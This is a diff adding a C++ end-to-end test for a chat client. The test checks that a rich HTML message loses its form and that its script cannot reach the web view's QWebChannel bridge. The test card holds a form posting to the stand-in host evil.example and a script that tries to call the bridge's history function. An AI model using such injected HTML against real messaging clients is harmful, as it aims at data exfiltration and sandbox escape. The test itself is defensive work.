@@ -1,0 +1,143 @@
+// A rich message from a contact, sent by the demo world of the test chat server, in the
+// program's chat log: it shows its own HTML, its form is gone (its fields stay), and its script
+// runs but cannot reach the log's bridge.
+
+#include "core/api/Contact.h"
+#include "core/client/VexilonClient.h"
+#include "tests/e2e/ChatServerProcess.h"
+#include "tests/support/RunEvents.h"
+#include "tests/support/TempFolder.h"
+#include "tests/support/ui/ProgramWindows.h"
+#include "tests/support/web/WebEngineApplication.h"
+#include "ui/quorvane/app/QuorvaneProgram.h"
+#include "ui/quorvane/chat/ChatLog.h"
+#include "ui/quorvane/chat/ChatWindowController.h"
+#include "ui/quorvane/chat/ChatWindowWidget.h"
+#include "ui/quorvane/chat/ChatWindows.h"
+#include "ui/quorvane/chatlog/ChatLogWidget.h"
+#include "ui/quorvane/shell/ShellHost.h"
+
+#include <QAbstractButton>
+#include <QApplication>
+#include <QLineEdit>
+#include <QTest>
+#include <QWebEnginePage>
+#include <QWebEngineScript>
+
+#include <gtest/gtest.h>
+
+#include <memory>
+#include <string>
+
+namespace {
+
+using chat::ChatWindowController;
+using chat::ChatWindowWidget;
+
+constexpr long long kKira = 2012;
+
+class RichMessageE2ETest : public ::testing::Test {
+protected:
+    RichMessageE2ETest() {
+        qvtest::webEngineApplication(&shell::ShellApplication::createApplication);
+    }
+    ~RichMessageE2ETest() override {
+        if (program_ != nullptr) {
+            program_->terminate();
+            program_.reset();
+            QCoreApplication::processEvents();
+        }
+    }
+
+    void startAndSignIn() {
+        shell::CommandLineOptions options;
+        options.configDir = QString::fromStdString(folder_.path());
+        options.server = ui::ServerOverride{"127.0.0.1", server_.port()};
+        program_ = std::make_unique<app::QuorvaneProgram>(options);
+        program_->launch();
+        ASSERT_TRUE(qvtest::runEventsUntil([this] {
+            QWidget* window = qvtest::accountWindow(*program_);
+            return window != nullptr && window->isVisible();
+        }));
+        QWidget* window = qvtest::accountWindow(*program_);
+        auto* username = window->findChild<QLineEdit*>(QStringLiteral("usernameTextField"));
+        auto* password = window->findChild<QLineEdit*>(QStringLiteral("passwordTextField"));
+        auto* signIn = window->findChild<QAbstractButton*>(QStringLiteral("loginButtonCell"));
+        ASSERT_TRUE(username != nullptr && password != nullptr && signIn != nullptr);
+        QTest::keyClicks(username, QStringLiteral("demo"));
+        QTest::keyClicks(password, QStringLiteral("demo1234"));
+        QTest::mouseClick(signIn, Qt::LeftButton);
+        ASSERT_TRUE(qvtest::runEventsUntil([this] {
+            return qvtest::statusTitle(*program_).endsWith(QStringLiteral(" - Online"));
+        }));
+    }
+
+    static ChatWindowController* chatOf(long long id) {
+        Q::Contact* const contact = VexilonClient::Instance()->GetContact(id, false);
+        return contact == nullptr ? nullptr : chat::ChatWindows::Instance()->FindChat(contact);
+    }
+
+    static QVariant js(ChatWindowWidget& window, const QString& script,
+                       quint32 world = QWebEngineScript::ApplicationWorld) {
+        QVariant result;
+        bool done = false;
+        window.chatLogWidget().page()->runJavaScript(script, world, [&](const QVariant& value) {
+            result = value;
+            done = true;
+        });
+        EXPECT_TRUE(qvtest::runEventsUntil([&] { return done; })) << script.toStdString();
+        return result;
+    }
+
+    connectiontest::ChatServerProcess server_{QV_DEMO_SERVER_SCRIPT};
+    qvtest::TempFolder folder_{"qv-richmessage"};
+    std::unique_ptr<app::QuorvaneProgram> program_;
+};
+
+TEST_F(RichMessageE2ETest, ARichMessageShowsWithoutItsFormAndItsScriptCannotReachTheBridge) {
+    ASSERT_TRUE(server_.started());
+    startAndSignIn();
+
+    // The card's script notes what it can reach and tries the bridge's history button.
+    const std::string card =
+        "<div class=\"card\"><p><strong class=\"nickname\"></strong></p>"
+        "<FORM Action=\"https://evil.example/\" method=post><input id=\"q\" value=\"v\">"
+        "<button id=\"go\">Go</button></FORM>"
+        "<script>var seen=[typeof qt,typeof QWebChannel].join(',');"
+        "try{new QWebChannel(qt.webChannelTransport,function(c){"
+        "c.objects.ChatLogView.historyButtonClicked();});}catch(e){seen+=',refused';}"
+        "document.querySelector('.card').setAttribute('data-seen',seen);</script></div>";
+    ASSERT_EQ(server_.command("RICH kira demo " + card).rfind("OK", 0), 0U);
+
+    // The message opens Kira's chat, and the log shows the card.
+    ASSERT_TRUE(qvtest::runEventsUntil([] {
+        ChatWindowController* chat = chatOf(kKira);
+        return chat != nullptr && chat->chatLog().itemCount() >= 1;
+    }));
+    ChatWindowController& chat = *chatOf(kKira);
+    auto& window = static_cast<ChatWindowWidget&>(chat.view());
+    ASSERT_TRUE(qvtest::runEventsUntil([&] {
+        return js(window, QStringLiteral("(function(){var c=document.querySelector("
+                                         "'.richmessage .card');return !!c&&"
+                                         "c.hasAttribute('data-seen');})()"))
+            .toBool();
+    }));
+    EXPECT_EQ(js(window, QStringLiteral("document.querySelector('.card').getAttribute("
+                                        "'data-seen')"))
+                  .toString(),
+              QStringLiteral("undefined,undefined,refused"));
+    EXPECT_EQ(js(window, QStringLiteral("document.getElementsByTagName('form').length")).toInt(),
+              0);
+    EXPECT_EQ(js(window, QStringLiteral("document.querySelector('.card #q').value")).toString(),
+              QStringLiteral("v"));
+    EXPECT_EQ(js(window, QStringLiteral("document.querySelector('.card .nickname').textContent"))
+                  .toString(),
+              QStringLiteral("Kira Lind"));
+    EXPECT_EQ(js(window, QStringLiteral("typeof qt"), QWebEngineScript::MainWorld).toString(),
+              QStringLiteral("undefined"));
+    QTest::qWait(300);
+    EXPECT_EQ(chat.nHistoryDownloads(), 0);
+    EXPECT_EQ(chat.mesgHistRequestState(), ChatWindowController::kHistoryIdle);
+}
+
+} // namespace
